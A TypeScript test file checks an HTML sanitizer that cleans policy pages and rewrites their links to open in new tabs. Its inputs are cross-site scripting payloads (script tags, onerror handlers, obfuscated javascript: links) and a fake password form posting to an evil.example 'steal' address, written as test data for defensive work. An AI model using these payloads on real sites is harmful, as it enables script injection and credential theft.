// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { addBlankTargets, policyPageHtml, sanitizePageHtml } from './page_html';

/**
 * Parses the markup into a detached element, so the tests can query what a browser would build
 * from it instead of comparing strings.
 */
const render = (html: string) => {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
};

describe('addBlankTargets', () => {
  it('puts target="_blank" before every href= and leaves the rest alone', () => {
    // The two links differ in quote style and attribute order. The target lands directly before
    // `href=`, so in the second link it follows the class, and the quotes stay as they were.
    const html = '<p>See <a href="https://a.example">one</a> and <a class="x" href=\'/b\'>two</a>.</p>';
    expect(addBlankTargets(html)).toBe(
      '<p>See <a target="_blank" href="https://a.example">one</a> and <a class="x" target="_blank" href=\'/b\'>two</a>.</p>',
    );
    expect(addBlankTargets('<h2>No links</h2>')).toBe('<h2>No links</h2>');
  });
});

describe('sanitizePageHtml', () => {
  it('drops scripts, event handlers and script addresses', () => {
    // The script addresses are also tried with a leading blank, in mixed case and inside an SVG,
    // since a plain comparison with "javascript:" would miss such forms.
    const box = render(
      sanitizePageHtml(
        '<p>Hi</p><script>window.__pwned = 1</script><img src="x.png" onerror="window.__pwned = 2">' +
          '<a href="javascript:window.__pwned=3">bad</a><a href=" JaVaScRiPt:alert(1)">bad too</a>' +
          '<svg><a href="data:text/html,<script>1</script>">svg</a></svg><iframe src="https://evil.example"></iframe>' +
          '<p onclick="window.__pwned=4" style="color: red">styled</p>',
      ),
    );
    expect(box.querySelector('script')).toBeNull();
    expect(box.querySelector('iframe')).toBeNull();
    // If the whole picture were dropped, `?.` would give undefined and `toBeNull` would fail, so
    // this also proves that the image itself survives.
    expect(box.querySelector('img')?.getAttribute('onerror')).toBeNull();
    expect(box.querySelector('img')?.getAttribute('src')).toBe('x.png');
    for (const link of box.querySelectorAll('a')) {
      // A refused address loses its attribute while the link may stay, hence the empty text for a
      // null `href`.
      expect(link.getAttribute('href') ?? '').not.toMatch(/^\s*(javascript|data):/i);
    }
    // Looked up by its text, because the first paragraph is "Hi".
    const styled = [...box.querySelectorAll('p')].find((p) => p.textContent === 'styled');
    expect(styled?.getAttribute('onclick')).toBeNull();
    expect(styled?.hasAttribute('style')).toBe(false);
  });

  it('keeps only the markup a policy text needs: no styles, classes, forms, inputs or frames', () => {
    const box = render(
      sanitizePageHtml(
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="MuiBox-root">cover</div>' +
          '<form action="https://evil.example/steal" method="post"><input name="password" type="password">' +
          '<button>Sign in</button><textarea>x</textarea><select><option>a</option></select></form>' +
          '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">' +
          '<object data="x.swf"></object><embed src="x.swf"><base href="https://evil.example/">' +
          '<meta http-equiv="refresh" content="0;url=https://evil.example"><p data-x="1" id="root">kept</p>',
      ),
    );
    expect(box.querySelector('[style]')).toBeNull();
    expect(box.querySelector('[class]')).toBeNull();
    expect(box.querySelector('[id]')).toBeNull();
    expect(box.querySelector('[data-x]')).toBeNull();
    // The tag is passed as the assertion message too, so a failure names the element that got
    // through.
    for (const tag of [
      'form',
      'input',
      'button',
      'textarea',
      'select',
      'style',
      'link',
      'object',
      'embed',
      'base',
      'meta',
    ])
      expect(box.querySelector(tag), tag).toBeNull();
    // `div` is an allowed tag: the covering box loses its style and class but keeps its text.
    expect(box.textContent).toContain('cover');
    expect(box.querySelector('p')?.textContent).toBe('kept');
  });

  it('keeps headings, lists and links of a page', () => {
    // The sample must already be in the form a parser writes back. Without the explicit `tbody`,
    // for example, the parser would insert one and the strings would differ.
    const html =
      '<h2>Title</h2><ol><li>one</li><li><strong>two</strong></li></ol><ul><li>x</li></ul>' +
      '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table><p><img src="/storage/a.png" alt="a"></p>';
    expect(sanitizePageHtml(html)).toBe(html);
    // The purifier's hook adds `target` and `rel` after the attributes are filtered, so even a
    // plain link does not come back unchanged.
    expect(sanitizePageHtml('<p><a href="https://a.example/p?q=1">link</a></p>')).toBe(
      '<p><a href="https://a.example/p?q=1" target="_blank" rel="noopener noreferrer">link</a></p>',
    );
  });
});

describe('policyPageHtml', () => {
  it('opens every link in a new tab that cannot reach back into the client', () => {
    // The links bring their own `rel="opener"`, `_top` and `_self`, which the hook must overwrite
    // rather than keep.
    const box = render(
      policyPageHtml(
        '<a href="https://a.example">a</a><a href="/help" rel="opener">b</a>' +
          '<a target="_top" href="https://b.example">c</a><a href="mailto:help@a.example" target="_self">d</a>' +
          '<a href="tel:+15550100">e</a><a href="vbscript:x">f</a>',
      ),
    );
    const links = [...box.querySelectorAll('a')];
    // The last address is null because `vbscript:x` matches no branch of the address pattern: its
    // scheme is not listed, it starts with a letter, and a colon follows the name. The hook does
    // not look at `href`, so that link still gets its target and rel.
    expect(
      links.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
    ).toEqual([
      ['https://a.example', '_blank', 'noopener noreferrer'],
      ['/help', '_blank', 'noopener noreferrer'],
      ['https://b.example', '_blank', 'noopener noreferrer'],
      ['mailto:help@a.example', '_blank', 'noopener noreferrer'],
      ['tel:+15550100', '_blank', 'noopener noreferrer'],
      [null, '_blank', 'noopener noreferrer'],
    ]);
  });
});
